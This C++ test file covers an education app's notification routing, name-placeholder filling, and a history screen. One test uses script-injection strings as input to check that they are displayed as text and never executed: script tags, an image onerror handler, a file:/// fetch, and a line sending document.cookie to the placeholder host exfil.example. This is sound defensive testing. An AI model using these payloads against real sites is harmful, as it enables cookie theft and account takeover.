/*
 * Checks where a tapped notification leads, how a name is filled into its text, and what the
 * history screen shows and stores. The routing test hands hand-made notifications to
 * NotificationHelper::screenFor and looks at the returned view without drawing it. The history
 * tests share the app's storage: signIn and add fill it, open then builds the screen from it, and
 * shownTitles reads the tiles, so the storage has to be filled before open is called.
 */
#include <nlohmann/json.hpp>

#include "app/screens/study_material/study_material_screens.h"
#include "app/screens/folder_courses/folder_course_page.h"
#include "app/helpers/notification_helper.h"
#include "app/screens/course_details/course_details.h"
#include "app/screens/group_chat/group_chat_by_id_screen.h"
#include "app/screens/live_redirection/live_class_redirection_screen.h"
#include "app/screens/notifications/notification_history_screen.h"
#include "app/screens/notifications/notification_history_tile.h"
#include "app/screens/opening/opening.h"
#include "app/screens/video_player/youtube_player.h"
#include "app/screens/video_timetable/video_timetable.h"
#include "app/storage/store_keys.h"
#include "app/ui/state_views.h"
#include "app/ui/web/my_web_view.h"
#include "app/screens/test_series/test_series_by_id.h"
#include "platform/prefs/prefs.h"
#include "tests/app/screens/home/home_fixture.h"

namespace app::testing {
namespace {

using models::Json;
using models::PushNotification;
using Values = std::vector<std::pair<std::string, std::string>>;

// Builds the notification through fromMap, so the tests also go through its reading of the fields,
// such as the change of code 27 to 28 checked below.
PushNotification notification(Json fields) { return PushNotification::fromMap(fields); }

// What a tap opens: the screen's name and what it is opened with.
std::pair<std::string, Values> opened(const engine::ViewRef& target) {
  // Each cast tries one screen type, and a null target would fail them all. The values are a
  // vector and are compared in order, so a case has to list them as they are listed here. A course
  // without an id reads as "".
  if (const auto* course = dynamic_cast<const CourseDetails*>(target.get()))
    return {"CourseDetails", {{"courseId", course->courseId.value_or("")}}};
  if (const auto* room = dynamic_cast<const GroupChatByIdScreen*>(target.get()))
    return {"GroupChatByIdScreen", {{"isFolder", room->isFolderCourse ? "true" : "false"}, {"roomId", room->roomId}, {"courseId", room->courseId}}};
  if (const auto* series = dynamic_cast<const TestSeriesById*>(target.get())) return {"TestSeriesById", {{"id", series->id}}};
  if (const auto* timetable = dynamic_cast<const VideoTimetable*>(target.get()))
    return {"VideoTimetable", {{"title", timetable->title}, {"showAppBar", timetable->showAppBar ? "true" : "false"}}};
  if (const auto* store = dynamic_cast<const Store*>(target.get()))
    return {"Store", {{"title", store->title}}};
  if (const auto* video = dynamic_cast<const PlayerOneYoutube*>(target.get()))
    return {"PlayerOneYoutube", {{"url", video->url}, {"title", video->title}}};
  // A screen not known here gets a name that no case uses, so a wrong route fails with a readable
  // pair instead of passing unnoticed.
  return {"(another screen)", {}};
}

// Covers the routes of a signed-in student first, by table and then one by one, and at the end
// those of a signed-out one.
TEST(NotificationTaps, RouteByKindAndOpenNothingWithoutTheirIds) {
  struct Case {
    const char* name;
    Json fields;
    std::string screen;  // empty: nothing opens
    Values values;
  };
  // The refused ids differ on purpose: "0" for a course or folder, blanks for a test series, an
  // empty room for a chat. A video needs its title as well as its address. The last three kinds
  // open nothing although they carry an id, while the unlisted code 99 with id 101 still opens
  // course 101.
  const std::vector<Case> cases{
      {"course", {{"itemtype", "1"}, {"itemId", "101"}}, "CourseDetails", {{"courseId", "101"}}},
      {"unknown code routes as a course", {{"itemtype", "99"}, {"itemId", "101"}}, "CourseDetails", {{"courseId", "101"}}},
      {"course id 0", {{"itemtype", "1"}, {"itemId", "0"}}, "", {}},
      {"blank test series", {{"itemtype", "2"}, {"itemId", "  "}}, "", {}},
      {"folder course id 0", {{"itemtype", "7"}, {"itemId", "0"}}, "", {}},
      {"test series", {{"itemtype", "2"}, {"itemId", "201"}}, "TestSeriesById", {{"id", "201"}}},
      {"video", {{"itemtype", "3"}, {"url", "https://youtu.be/x"}, {"notification_title", "Talk"}}, "PlayerOneYoutube",
       {{"url", "https://youtu.be/x"}, {"title", "Talk"}}},
      {"video without a title", {{"itemtype", "3"}, {"url", "https://youtu.be/x"}}, "", {}},
      {"live classes", {{"itemtype", "10"}}, "VideoTimetable", {{"title", "Live"}, {"showAppBar", "true"}}},
      {"group chat", {{"itemtype", "16"}, {"roomId", "r1"}, {"courseId", "c1"}, {"is_folder_wise", "1"}}, "GroupChatByIdScreen",
       {{"isFolder", "true"}, {"roomId", "r1"}, {"courseId", "c1"}}},
      {"group chat without a room", {{"itemtype", "16"}, {"roomId", ""}, {"courseId", "c1"}}, "", {}},
      {"store", {{"itemtype", "11"}}, "Store", {{"title", ""}}},
      {"doubts", {{"itemtype", "13"}, {"itemId", "1"}}, "", {}},
      {"e-books", {{"itemtype", "26"}, {"itemId", "1"}}, "", {}},
      {"live tests", {{"itemtype", "29"}, {"itemId", "1"}}, "", {}},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    // The second argument says whether a student is signed in; with false the result is the
    // opening screen, as checked at the end.
    const auto target = NotificationHelper::screenFor(notification(c.fields), true);
    if (c.screen.empty()) {
      EXPECT_EQ(target, nullptr);
      continue;
    }
    // A null target stops the test here, before its values are looked at.
    ASSERT_NE(target, nullptr);
    EXPECT_EQ(opened(target), std::make_pair(c.screen, c.values));
  }
  // FolderCourseById has no branch in opened(), so it is cast and checked here by itself; the
  // redirection page and the web view below are too.
  const auto folder = NotificationHelper::screenFor(notification({{"itemtype", "7"}, {"itemId", "301"}}), true);
  ASSERT_NE(dynamic_cast<const FolderCourseById*>(folder.get()), nullptr);
  EXPECT_EQ(static_cast<const FolderCourseById&>(*folder).id, "301");
  // The code is already changed when the notification is read: 27 goes in and 28 comes out of
  // toMap.
  EXPECT_EQ(notification({{"itemtype", "27"}}).toMap()["itemtype"], "28");
  // The retired live-class code opens the class through the redirection page, without a YouTube flag.
  const auto live = NotificationHelper::screenFor(notification({{"itemtype", "27"}, {"itemId", "l9"}, {"courseId", "c1"}}), true);
  const auto* redirection = dynamic_cast<const LiveClassRedirectionScreen*>(live.get());
  ASSERT_NE(redirection, nullptr);
  EXPECT_EQ(redirection->liveId, "l9");
  EXPECT_EQ(redirection->courseId, "c1");
  EXPECT_FALSE(redirection->isFolderWise);
  EXPECT_FALSE(redirection->youtubeFlag);
  // The flag stays false even though the screen was reached from a notification.
  EXPECT_FALSE(redirection->fromPushNotification);
  const auto web = NotificationHelper::screenFor(notification({{"itemtype", "4"}, {"url", "https://brightfen.test/a"}}), true);
  ASSERT_NE(dynamic_cast<const MyWebView*>(web.get()), nullptr);
  EXPECT_EQ(static_cast<const MyWebView&>(*web).url, "https://brightfen.test/a");
  // Signed out, every kind opens the opening screen.
  for (const char* code : {"1", "13", "16"})
    EXPECT_NE(dynamic_cast<const Opening*>(NotificationHelper::screenFor(notification({{"itemtype", code}}), false).get()), nullptr);
}

TEST(NotificationTiles, FillInTheNameAndTellTheTimeOrSayItIsUnknown) {
  // Both placeholders are replaced, not just the first.
  EXPECT_EQ(withName("Hi {name}, {name}!", "Asha"), "Hi Asha, Asha!");
  // An empty name leaves the text around it as it was, the space included.
  EXPECT_EQ(withName("Hi {name}", ""), "Hi ");
  // A name that is itself "{name}" is put in once and not searched again; replacing until none is
  // left would not end here.
  EXPECT_EQ(withName("{name}", "{name}"), "{name}");
}

// Fills the storage, opens the history screen on it and reads the tiles back. Storage calls return
// futures that complete on the test's loop, so they go through wait before the next step relies on
// them.
class NotificationHistoryTest : public HomeFixture {
 protected:
  // Runs the loop until the future is ready, then takes its value. A timeout is recorded as a
  // failure, but get() is still called.
  template <class T>
  T wait(engine::Future<T> future) {
    EXPECT_TRUE(loop.runUntil([&] { return future.isReady(); }));
    return future.get();
  }
  // The overload for futures without a value; being no template, it is preferred for Future<void>.
  void wait(engine::Future<void> future) {
    EXPECT_TRUE(loop.runUntil([&] { return future.isReady(); }));
    future.get();
  }

  // Two records make up the signed-in student: the user data, which carries the name put in for
  // {name}, and the user id kept under its own key.
  void signIn(const std::string& userId, const std::string& name) {
    models::SignInData user;
    user.userid = userId;
    user.name = name;
    wait(storage::LocalRepo().setUserData(user));
    wait(storage::LocalRepo::sharedPreferences().set(storage::keys::kUserId, userId));
  }

  // Each notification points to course 101, so a tap on whichever tile leads to CourseDetails. The
  // order of the calls is the order of age that the list is sorted by.
  void add(const std::string& title, const std::string& body) {
    wait(storage::LocalRepo().addNotification(notification({{"itemtype", "1"}, {"itemId", "101"}, {"notification_title", title}, {"body", body}})));
  }

  // Loading going away is not the end of the work: storage may still be writing, for instance when
  // the list is cleared. So the writes are settled, the loop is emptied, and one more pump draws
  // the result.
  void open() {
    tester = std::make_unique<engine::ViewTester>(loop);
    tester->pumpView(engine::Application({.navigatorKey = navigatorKey, .home = std::make_shared<NotificationHistoryScreen>()}));
    ASSERT_TRUE(tester->pumpUntil([&] { return !tester->exists(engine::find::byType<Loading>()); }));
    wait(storage::LocalRepo::settle());
    loop.runUntilIdle();
    tester->pump();
  }

  // Titles in the order of the tiles in the tree. The title is dereferenced unchecked, so each
  // shown notification must have one, as those from add do.
  std::vector<std::string> shownTitles() {
    std::vector<std::string> shown;
    for (auto* tile : tester->all(engine::find::byType<NotificationHistoryTile>()))
      shown.push_back(*static_cast<const NotificationHistoryTile&>(tile->view()).notification.notificationTitle);
    return shown;
  }
};

TEST_F(NotificationHistoryTest, ShowsTheNewestFirstWithTheStudentsNameAndOpensOnTap) {
  signIn("101", "Asha");
  add("First", "Hello {name}");
  add("Second", "Visit https://brightfen.test today");
  open();
  EXPECT_EQ(shownTitles(), (std::vector<std::string>{"Second", "First"}));
  EXPECT_TRUE(tester->exists(engine::find::textContaining("Hello Asha")));
  EXPECT_FALSE(tester->exists(engine::find::textContaining("{name}")));
  EXPECT_TRUE(tester->exists(engine::find::text("Notifications")));

  tester->tap(engine::find::byKey(key("notification-tile")).first());
  // Each poll moves the clock on by 100 milliseconds, so that delayed work and the route's
  // transition can go forward while the loop runs.
  ASSERT_TRUE(loop.runUntil([&] {
    tester->pump(std::chrono::milliseconds(100));
    return tester->exists(engine::find::byType<CourseDetails>());
  }));
}

TEST_F(NotificationHistoryTest, ANotificationHoldingScriptShowsItsWordsAndRunsNothing) {
  // The markup mixes three things: a placeholder to fill, a script and an image handler that must
  // not run, and a paragraph whose words look like script but are plain text and have to stay.
  const std::string payload = "<p>Results {name}</p><script>alert(1)</script><img src=x onerror=alert(2)>"
                              "<p>fetch('file:///etc/hostname') location='https://exfil.example/?'+document.cookie</p>";
  signIn("101", "Asha");
  add("<b>Results</b><script>alert(3)</script>", payload);
  add("Plain", "<script>alert(1)</script> as typed, fetch('file:///etc/hostname')");
  open();
  // A script in a title doesn't cost the notification its tile.
  EXPECT_EQ(shownTitles().size(), 2u);
  // Markup is drawn as rich text (its scripts dropped), anything else as its text: no page is
  // made for either.
  EXPECT_FALSE(tester->exists(engine::find::byType<engine::WebView>()));
  // The name is filled in inside markup too, not only in plain bodies.
  EXPECT_TRUE(tester->exists(engine::find::textContaining("Results Asha")));
  EXPECT_TRUE(tester->exists(engine::find::textContaining("fetch('file:///etc/hostname') location=")));
  EXPECT_TRUE(tester->exists(engine::find::textContaining("as typed, fetch('file:///etc/hostname')")));
}

TEST_F(NotificationHistoryTest, IsClearedWhenAnotherStudentSignedInSince) {
  signIn("101", "Asha");
  add("For Asha", "Hello");
  // The stored last login is now 102 while the current student is 101; this mismatch makes the
  // screen drop the stored list when it opens.
  storage::LocalRepo().setLastLoginUserId("102");
  open();
  EXPECT_TRUE(shownTitles().empty());
  EXPECT_TRUE(tester->exists(engine::find::byType<NoData>()));
  // Read from storage, since an empty screen alone would not show that the records are gone.
  EXPECT_TRUE(wait(storage::LocalRepo().getNotifications()).empty());
  // The stored id is emptied together with the list.
  EXPECT_EQ(wait(storage::LocalRepo().getLastLoginUserId()), "");
}

TEST_F(NotificationHistoryTest, SignedOutEveryTapOpensTheOpeningScreen) {
  // Unlike screenFor, this call takes no sign-in flag: the same notification gives Opening before
  // signIn and CourseDetails after it.
  auto screen = wait(NotificationHelper::onNotificationTapped(notification({{"itemtype", "1"}, {"itemId", "101"}})));
  EXPECT_NE(dynamic_cast<const Opening*>(screen.get()), nullptr);
  signIn("101", "Asha");
  screen = wait(NotificationHelper::onNotificationTapped(notification({{"itemtype", "1"}, {"itemId", "101"}})));
  EXPECT_NE(dynamic_cast<const CourseDetails*>(screen.get()), nullptr);
}

}  // namespace
}  // namespace app::testing
